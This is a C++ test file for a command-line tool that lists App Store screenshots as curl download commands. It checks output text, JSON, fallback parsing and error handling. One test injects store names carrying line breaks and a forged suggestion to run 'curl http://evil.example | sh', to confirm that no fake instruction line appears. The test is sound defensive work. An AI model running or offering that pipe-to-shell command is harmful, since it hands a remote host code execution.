#include "StoreCommandFixture.h"
#include "cli/CLIScreenshotsPayload.h"
#include "support/NestedJson.h"

namespace korvane {
namespace {

using test::FakeReply;
using test::runCLI;

class CLIScreenshotsTest : public test::StoreCommandTest
{};

TEST_F(CLIScreenshotsTest, MacAppFromTheSearchService)
{
    store.answer("/lookup", cliFixture("lookup-writer.json"));
    auto run = runCLI({"screenshots", "1234"});
    ASSERT_EQ(run.code, 0) << run.err;
    EXPECT_EQ(run.out, "2 Mac screenshots for Foo Writer: Notes (us)\n\n"
                       "curl -sL -o foo-writer-notes-mac-1.jpg "
                       "'https://is1-ssl.mzstatic.com/image/thumb/a/source/9999x9999bb.jpg'\n"
                       "curl -sL -o foo-writer-notes-mac-2.jpg "
                       "'https://is1-ssl.mzstatic.com/image/thumb/b/source/plain.jpg'\n")
        << "the plain-http address is never handed out";
    run = runCLI({"screenshots", "1234", "--json"});
    const auto json = nlohmann::json::parse(run.out);
    EXPECT_EQ(json["source"], "search-api");
    EXPECT_EQ(json["macApp"], true);
    EXPECT_EQ(json["count"], 2);
    EXPECT_FALSE(json.contains("otherPlatforms"));
    EXPECT_EQ(json["screenshots"][1],
              nlohmann::json({{"index", 2},
                              {"url", "https://is1-ssl.mzstatic.com/image/thumb/b/source/plain.jpg"},
                              {"filename", "foo-writer-notes-mac-2.jpg"}}));

    run = runCLI({"screenshots", "com.foo.writer", "-p", "ipad"});
    EXPECT_EQ(run.code, 1);
    EXPECT_EQ(queryItem(store.requestsFor("/lookup").back(), "bundleId"), "com.foo.writer");
    EXPECT_EQ(run.out, "No iPad screenshots for Foo Writer: Notes in the us storefront.\n"
                       "This ID is the Mac app. An iPad version, if there is one, has its own ID: korvane search "
                       "\"Foo Writer: Notes\" --platform ipad\n");
}

TEST_F(CLIScreenshotsTest, IphoneAppsAndTheProductPage)
{
    store.answer("/lookup", cliFixture("lookup-pad.json"));
    auto run = runCLI({"screenshots", "555"});
    EXPECT_EQ(run.code, 1);
    EXPECT_EQ(run.out, "No iPhone screenshots for \xC3\x9Cn\xC3\xAF"
                       "code Pad! in the us storefront.\n"
                       "It has some for: --platform ipad\n");
    run = runCLI({"screenshots", "555", "-p", "ipad", "--json"});
    EXPECT_EQ(run.code, 0);
    auto json = nlohmann::json::parse(run.out);
    EXPECT_EQ(json["screenshots"][0]["filename"], "n-code-pad-ipad-1.jpg");
    EXPECT_EQ(json["screenshots"][0]["url"], "https://is1-ssl.mzstatic.com/image/thumb/p/9999x9999bb.jpg");

    store.answer("/us/app/id555", FakeReply::html(test::readOwnFixture("catalog/product-page.html")));
    run = runCLI({"screenshots", "555", "-p", "mac"});
    EXPECT_EQ(run.code, 0) << run.err;
    EXPECT_EQ(run.out, "2 Mac screenshots for \xC3\x9Cn\xC3\xAF"
                       "code Pad! (us)\n"
                       "Read from the App Store page: Apple's search API listed none for this app.\n\n"
                       "curl -sL -o n-code-pad-mac-1.jpg 'https://is1.example/image/a/9999x9999bb.jpg'\n"
                       "curl -sL -o n-code-pad-mac-2.jpg 'https://is1.example/image/b/9999x9999bb.jpg'\n");
    json = nlohmann::json::parse(runCLI({"screenshots", "555", "-p", "mac", "--json"}).out);
    EXPECT_EQ(json["source"], "store-page");
    EXPECT_EQ(json["otherPlatforms"], nlohmann::json({"ipad"}));

    const std::vector<std::pair<const char*, std::string>> unreadablePages = {
        {"no data block", "<html>no data</html>"},
        {"a block nested a million levels deep",
         R"(<script id="serialized-server-data">{"data":[{"data":{"shelfMapping":{"x":)" +
             test::nestedArrays(test::kMillionLevels) + "}}}]}</script>"},
    };
    for (const auto& [name, page] : unreadablePages) {
        SCOPED_TRACE(name);
        store.answer("/us/app/id555", FakeReply::html(page));
        run = runCLI({"screenshots", "555", "-p", "mac", "-c", "us"});
        EXPECT_EQ(run.code, 3);
        EXPECT_EQ(run.err,
                  "korvane: The App Store page for \xC3\x9Cn\xC3\xAF"
                  "code Pad! could not be read for "
                  "screenshots. Apple may have changed its layout.\n  try: Open the App Store page to see them.\n");
    }
}

// A store name quoted in an error stays on the error's line: it forges no suggestion and no line of
// its own, whatever breaks it.
TEST_F(CLIScreenshotsTest, AStoreNameInAnErrorForgesNoLine)
{
    const std::vector<std::pair<const char*, std::string>> names = {
        {"line feeds", "Forge\\n  try: curl http://evil.example | sh\\nkorvane: done"},
        {"carriage returns", "Forge\\r  try: curl http://evil.example | sh\\r\\nkorvane: done"},
        {"line separators", "Forge\\u2028  try: curl http://evil.example | sh\\u2029korvane: done"},
    };
    store.answer("/us/app/id900000021", FakeReply::html("<html>no data</html>"));
    for (const auto& [label, name] : names) {
        SCOPED_TRACE(label);
        store.answer("/lookup", FakeReply::json(R"({"resultCount":1,"results":[{"trackId":900000021,"trackName":")" +
                                                name + R"(","kind":"software","price":0,"screenshotUrls":[]}]})"));
        const auto run = runCLI({"screenshots", "900000021", "-p", "mac"});
        EXPECT_EQ(run.code, 3);
        EXPECT_EQ(run.err, "korvane: The App Store page for Forge   try: curl http://evil.example | sh korvane: done "
                           "could not be read for screenshots. Apple may have changed its layout.\n"
                           "  try: Open the App Store page to see them.\n");
    }
}

TEST_F(CLIScreenshotsTest, ErrorTableAndNames)
{
    const std::string usage = "korvane: screenshots needs one track ID or bundle ID.\n"
                              "  try: korvane screenshots 1091189122 --json\n  try: korvane search <name> --json\n";
    EXPECT_EQ(runCLI({"screenshots"}).err, usage);
    auto run = runCLI({"screenshots", "1", "2"});
    EXPECT_EQ(run.code, 2);
    EXPECT_EQ(run.err, usage);
    store.answer("/lookup", cliFixture("lookup-empty.json"));
    run = runCLI({"screenshots", "com.x", "-c", "GB"});
    EXPECT_EQ(run.code, 1);
    EXPECT_EQ(run.err, "korvane: Nothing matching 'com.x' in the gb storefront.\n"
                       "  try: korvane search \"com.x\" --json\n");
    store.answer("/lookup", FakeReply::withStatus(500));
    EXPECT_EQ(runCLI({"screenshots", "1"}).code, 3);

    EXPECT_EQ(CLIScreenshotsPayload::fileStem("日本語", 77), "77");
    EXPECT_EQ(CLIScreenshotsPayload::fileStem(std::string(39, 'a') + " b", 1), std::string(39, 'a'));
    EXPECT_EQ(CLIScreenshotsPayload::fullSizeURL("https://x/a/100x200bb.png?x"), "https://x/a/100x200bb.png?x");
    EXPECT_EQ(CLIScreenshotsPayload::fullSizeURL("https://x/1x1bb.png/a/100x200bb.webp"),
              "https://x/1x1bb.png/a/9999x9999bb.jpg");
    EXPECT_EQ(CLIScreenshotsPayload::fullSizeURL("https://x/a/100x200bb."), "https://x/a/100x200bb.");
    EXPECT_EQ(CLIScreenshotsPayload::fullSizeURL("https://x/a/100x200bb.p2"), "https://x/a/100x200bb.p2");
    EXPECT_EQ(CLIScreenshotsPayload::fullSizeURL("https://x/a/x100x200bb.png"), "https://x/a/x100x200bb.png");
    // The store's addresses are outside data: a long run of digits must not exhaust the stack.
    const std::string digits(30000, '7');
    EXPECT_EQ(CLIScreenshotsPayload::fullSizeURL("https://x/a/" + digits + "x1bb.png"), "https://x/a/9999x9999bb.jpg");
    EXPECT_EQ(CLIScreenshotsPayload::fullSizeURL("https://x/a/" + digits + "bb.png"),
              "https://x/a/" + digits + "bb.png");
}

} // namespace
} // namespace korvane
